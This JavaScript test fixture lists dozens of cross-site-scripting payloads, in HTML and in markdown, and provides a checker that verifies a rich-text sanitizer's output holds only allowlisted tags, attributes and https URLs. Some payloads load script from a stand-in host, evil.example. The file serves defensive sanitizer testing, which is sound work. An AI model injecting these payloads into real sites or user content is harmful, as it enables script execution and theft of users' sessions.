// Known cross-site-scripting payloads, and the check that the rich-text
// output holds nothing but the markup its rules allow. Shared by the node
// test (jsdom's parser) and the Chromium test (the real parser, live DOM).

// Every payload that could run calls alert, confirm, prompt or __xss.
export const htmlPayloads = [
  '<script>alert(1)</script>',
  '<SCRIPT SRC=https://evil.example/x.js></SCRIPT>',
  '<img src=x onerror=alert(1)>',
  '<img src="javascript:alert(1)">',
  '<IMG SRC=JaVaScRiPt:alert(1)>',
  '<img src=`javascript:alert(1)`>',
  '<img """><script>alert(1)</script>">',
  '<img src="https://ok.example/a.png" onload="alert(1)">',
  '<img src="https://ok.example/a.png"/onerror=alert(1)>',
  '<img src="//cdn.example/a.png" onerror=alert(1)>',
  '<img src=x:alert(alt) onerror=eval(src) alt=0>',
  '<img src="data:image/svg+xml,<svg onload=alert(1)>">',
  '<image src=x onerror=alert(1)>',
  '<svg onload=alert(1)>',
  '<svg><script>alert(1)</script></svg>',
  '<svg><animate onbegin=alert(1) attributeName=x dur=1s>',
  '<svg><a xlink:href="javascript:alert(1)"><text x="20" y="20">XSS</text></a></svg>',
  '<div><svg><foreignObject><img src=x onerror=alert(1)></foreignObject></svg></div>',
  '<math href="javascript:alert(1)">CLICKME</math>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
  '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
  '<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=alert(1) src=1>">',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<template><img src=x onerror=alert(1)></template>',
  '<xmp><img src=x onerror=alert(1)></xmp>',
  '<noembed><img src=x onerror=alert(1)></noembed>',
  '<noframes><img src=x onerror=alert(1)></noframes>',
  '<plaintext><img src=x onerror=alert(1)>',
  '<title><img src=x onerror=alert(1)></title>',
  '<!--<img src=x onerror=alert(1)>-->',
  '<!--><img src=x onerror=alert(1)>-->',
  '<![CDATA[<img src=x onerror=alert(1)>]]>',
  '<scr<script>ipt>alert(1)</scr</script>ipt>',
  '<<script>alert(1)//<</script>',
  '<body onload=alert(1)>',
  '</body><img src=x onerror=alert(1)>',
  '<frameset onload=alert(1)>',
  '<iframe src="javascript:alert(1)"></iframe>',
  '<iframe srcdoc="<script>alert(1)</script>">',
  '<object data="javascript:alert(1)"></object>',
  '<embed src="javascript:alert(1)">',
  '<form action="javascript:alert(1)"><input type=submit></form>',
  '<form><button formaction=javascript:alert(1)>X',
  '<input onfocus=alert(1) autofocus>',
  '<select onfocus=alert(1) autofocus>',
  '<textarea onfocus=alert(1) autofocus>',
  '<keygen autofocus onfocus=alert(1)>',
  '<video><source onerror=alert(1)></video>',
  '<audio src=x onerror=alert(1)>',
  '<details open ontoggle=alert(1)>',
  '<marquee onstart=alert(1)>x</marquee>',
  '<p/onmouseover=alert(1)>x</p>',
  '<h1 onclick=alert(1)>x</h1>',
  '<custom-el onclick=alert(1)>x</custom-el>',
  '<a href="javascript:alert(1)">x</a>',
  '<a href="JaVaScRiPt:alert(1)">x</a>',
  '<a href="&#106;avascript:alert(1)">x</a>',
  '<a href="jav&#x09;ascript:alert(1)">x</a>',
  '<a href=" javascript:alert(1)">x</a>',
  '<a href="javas\u0000cript:alert(1)">x</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
  '<a href="vbscript:msgbox(1)">x</a>',
  '<a href="https://ok.example/" onclick="alert(1)" target="_blank">x</a>',
  '<a href="http://plain.example/">x</a>',
  '<div style="background:url(javascript:alert(1))">x</div>',
  '<span style="x:expression(alert(1))">x</span>',
  '<style>@import "javascript:alert(1)";</style>',
  '<link rel=stylesheet href="javascript:alert(1)">',
  '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
  '<base href="javascript:alert(1)//">',
  '<isindex action=javascript:alert(1) type=submit>',
  '<table background="javascript:alert(1)"><tr><td>x</td></tr></table>',
  '<div id="cookie" name="cookie" class="a">clobber</div>',
  '<object type="text/x-scriptlet" data="https://evil.example/x"></object>',
];

// Markdown sources: the HTML payloads as written text, and the renderer's own syntax turned against it.
export const markdownPayloads = [
  ...htmlPayloads,
  '[x](javascript:alert(1))',
  '[x](JAVASCRIPT:alert(1))',
  '![x](javascript:alert(1))',
  '[x](data:text/html,<script>alert(1)</script>)',
  '[x](https://a.example" onmouseover="alert(1))',
  '[x](https://a.example"onmouseover="alert(1))',
  "[x](https://a.example'onmouseover='alert(1))",
  '![x"onerror="alert(1)](https://a.example/p.png)',
  '![x](/uploads/a.png"onerror="alert(1))',
  '![[x](https://a.example/p.png) ](https://b.example/onerror=alert(1))',
  '[a](https://x.example/**) b** and *c [d](https://e.example/*) f*',
  '[~~a](https://x.example/~~) ~~b',
  '`<script>alert(1)</script>`',
  '```\n</code></pre><script>alert(1)</script>\n```',
  '| <script>alert(1)</script> | <img src=x onerror=alert(1)> |\n|---|---|\n| [x](javascript:alert(1)) | y |',
  '> <svg onload=alert(1)>',
  '# <iframe src=javascript:alert(1)>',
  '- <img src=x onerror=alert(1)>\n- [x](javascript:alert(1))',
  'a\u00000\u0000 `<b>x</b>` b',
  '`x` [y](https://a.example/\u00000\u0000)',
  '![`"onerror=alert(1)//`](https://a.example/p.png)',
];

const SANITIZER_TAGS = new Set([
  'p', 'br', 'b', 'strong', 'i', 'em', 'u', 's', 'ul', 'ol', 'li', 'h1', 'h2', 'h3', 'h4', 'h5',
  'blockquote', 'a', 'img', 'span', 'div', 'table', 'thead', 'tbody', 'tr', 'td', 'th', 'hr',
  'code', 'pre', 'sup', 'sub',
]);
const MARKDOWN_TAGS = new Set([
  'p', 'br', 'h2', 'h3', 'h4', 'h5', 'hr', 'blockquote', 'ul', 'ol', 'li', 'pre', 'code', 'table',
  'thead', 'tbody', 'tr', 'th', 'td', 'img', 'a', 'strong', 'em', 'del',
]);

// What is wrong in a cleaned tree, as short texts (empty when all is well).
// Kept free of imports and outer names: the Chromium test sends its source
// into the page.
export function offences(root, kind, base) {
  const tags = kind === 'html' ? SANITIZER_TAGS : MARKDOWN_TAGS;
  const okUrl = (u) => /^https:\/\//i.test(u) || (base && u.startsWith(base + '/uploads/'));
  const attrs = kind === 'html'
    ? { a: ['href'], img: ['src', 'loading', 'alt'] }
    : { a: ['href', 'data-ext'], img: ['src', 'alt', 'loading'] };
  const bad = [];
  const walk = (node) => {
    for (const el of node.children) {
      const name = el.localName;
      if (el.namespaceURI !== 'http://www.w3.org/1999/xhtml') bad.push(`foreign element ${name}`);
      if (!tags.has(name)) bad.push(`element ${name}`);
      for (const a of el.attributes) {
        if (!(attrs[name] || []).includes(a.name)) bad.push(`${name}[${a.name}]`);
      }
      for (const a of ['href', 'src']) {
        if (el.hasAttribute(a) && !okUrl(el.getAttribute(a))) bad.push(`${name}[${a}=${el.getAttribute(a)}]`);
      }
      if (name === 'img' && !el.hasAttribute('src')) bad.push('img without src');
      walk(el);
    }
  };
  walk(root);
  return bad;
}

export const offencesSource = `(() => { const SANITIZER_TAGS = new Set(${JSON.stringify([...SANITIZER_TAGS])});`
  + ` const MARKDOWN_TAGS = new Set(${JSON.stringify([...MARKDOWN_TAGS])}); return ${offences.toString()}; })()`;
